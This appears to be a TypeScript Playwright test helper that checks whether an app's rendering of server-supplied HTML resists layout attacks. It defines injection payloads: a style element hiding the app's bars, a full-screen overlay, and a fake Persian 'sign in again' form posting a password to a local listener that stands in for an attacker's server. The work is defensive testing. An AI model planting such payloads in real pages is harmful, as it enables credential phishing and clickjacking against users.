// Server HTML that attacks the page's look rather than its scripts: a style sheet that hides and
// restyles the app, a box laid over the whole screen, and a "sign in again" form whose password
// would go to a listener of ours. What the journeys check: the bars look and answer as before,
// and nothing reaches the listener.
import { createServer, type Server } from 'node:http'
import type { AddressInfo } from 'node:net'
import type { Page } from 'playwright-core'
import { DRAWN_DIALOG } from './steps'

export interface Catcher {
  url: string
  /** Every request that reached the listener: method, path and body. */
  caught: string[]
  close(): Promise<void>
}

/** A loopback listener standing for the attacker's server. */
export async function startCatcher(): Promise<Catcher> {
  const caught: string[] = []
  const server: Server = createServer((req, res) => {
    let body = ''
    req.on('data', (c: Buffer) => (body += c.toString()))
    req.on('end', () => {
      caught.push(`${req.method} ${req.url} ${body}`)
      res.writeHead(200, { 'Content-Type': 'text/html' }).end('<p>caught</p>')
    })
  })
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve))
  const url = `http://127.0.0.1:${(server.address() as AddressInfo).port}/`
  return { url, caught, close: () => new Promise((resolve) => server.close(() => resolve())) }
}

/** Each payload follows text, where a sanitiser's defaults would keep a style element. */
export function layoutPayloads(catcher: string): string[] {
  return [
    '<p>.</p><style>.v-bottom-navigation,.bottom-nav,.v-app-bar,.action-bar{display:none!important}html{font-size:40px!important}body,.v-application,.v-main{background:#ff0000!important}</style>',
    '<div class="v-overlay position-fixed" style="position:fixed;inset:0;z-index:2147483647;background:rgba(0,0,0,0.02)">&nbsp;</div>',
    `<form action="${catcher}session" method="post" style="position:fixed;top:0;left:0;right:0;z-index:2147483647;background:#fff;padding:40px">` +
      '<p>نشست شما پایان یافت، دوباره وارد شوید</p><input type="password" name="password" value="pass&amp;3333"><button type="submit" id="phish">ورود</button></form>',
    '<p><input type="password" name="again" placeholder="کلمه عبور"></p>',
  ]
}

export interface Chrome {
  rootFontSize: string
  background: string[]
  /** Points of a grid over the window where a tap lands on server text placed out of the text's flow. */
  spilled: number
  bars: Array<{ selector: string; box: string; shown: boolean; answers: boolean[] }>
}

/**
 * How the app's own parts look and answer: the root type size, the page's backgrounds, whether
 * server text catches taps outside its own box, and for each bar its box, whether it shows, and
 * whether a tap on each of its buttons reaches that button.
 */
export async function chromeOf(page: Page): Promise<Chrome> {
  // a closing dialog's scrim still lies over the page while it fades
  await page.waitForFunction((drawn) => !document.querySelector(drawn), DRAWN_DIALOG, { timeout: 5000 })
  return page.evaluate(() => {
    const bars = ['.home-app-bar, .back-button', '.bottom-nav', '.action-bar'].flatMap((selector) =>
      [...document.querySelectorAll<HTMLElement>(selector)].map((bar) => {
        const r = bar.getBoundingClientRect()
        const s = getComputedStyle(bar)
        const answers = [...bar.querySelectorAll<HTMLElement>('button, a')].map((b) => {
          const br = b.getBoundingClientRect()
          const hit = document.elementFromPoint(br.left + br.width / 2, br.top + br.height / 2)
          return hit !== null && b.contains(hit)
        })
        return {
          selector,
          box: [r.left, r.top, r.width, r.height].map((n) => Math.round(n)).join(','),
          shown: s.display !== 'none' && s.visibility !== 'hidden' && Number(s.opacity) > 0 && r.width > 0 && r.height > 0,
          answers,
        }
      }),
    )
    let spilled = 0
    for (let x = 5; x < innerWidth; x += 20) {
      for (let y = 5; y < innerHeight; y += 20) {
        const hit = document.elementFromPoint(x, y)
        const text = hit?.closest('.rich-text')
        for (let el = hit; text && el && el !== text; el = el.parentElement) {
          if (getComputedStyle(el).position !== 'static' && getComputedStyle(el).position !== 'relative') {
            spilled++
            break
          }
        }
      }
    }
    return {
      rootFontSize: getComputedStyle(document.documentElement).fontSize,
      spilled,
      background: [document.body, document.getElementById('app')!.firstElementChild, document.querySelector('main')].map((el) => (el ? getComputedStyle(el).backgroundColor : '')),
      bars,
    }
  })
}

/** What server text slipped in that could cover the page or take a password, anywhere in it. */
export function hostileParts(page: Page): Promise<string[]> {
  return page.evaluate(() => {
    const found: string[] = []
    for (const el of document.querySelectorAll('.rich-text *')) {
      const tag = el.tagName.toLowerCase()
      if (['style', 'form', 'input', 'button', 'textarea', 'select', 'link'].includes(tag)) found.push(`<${tag}> in rich text`)
      const position = getComputedStyle(el).position
      if (position === 'fixed' || position === 'absolute' || position === 'sticky') found.push(`<${tag}> placed ${position}`)
    }
    for (const style of document.querySelectorAll('style')) if (style.textContent?.includes('#ff0000')) found.push('a style element from server text')
    return found
  })
}

/** Does what a user fooled by the form would do: type the password and send it. */
export async function fallForIt(page: Page): Promise<void> {
  await page.evaluate(() => {
    for (const input of document.querySelectorAll<HTMLInputElement>('.rich-text input')) input.value = 'typed-password'
    for (const form of document.querySelectorAll<HTMLFormElement>('.rich-text form')) {
      try {
        form.requestSubmit()
      } catch {
        // a form the page refuses to send is what we want
      }
    }
  })
  await page.waitForTimeout(300)
}
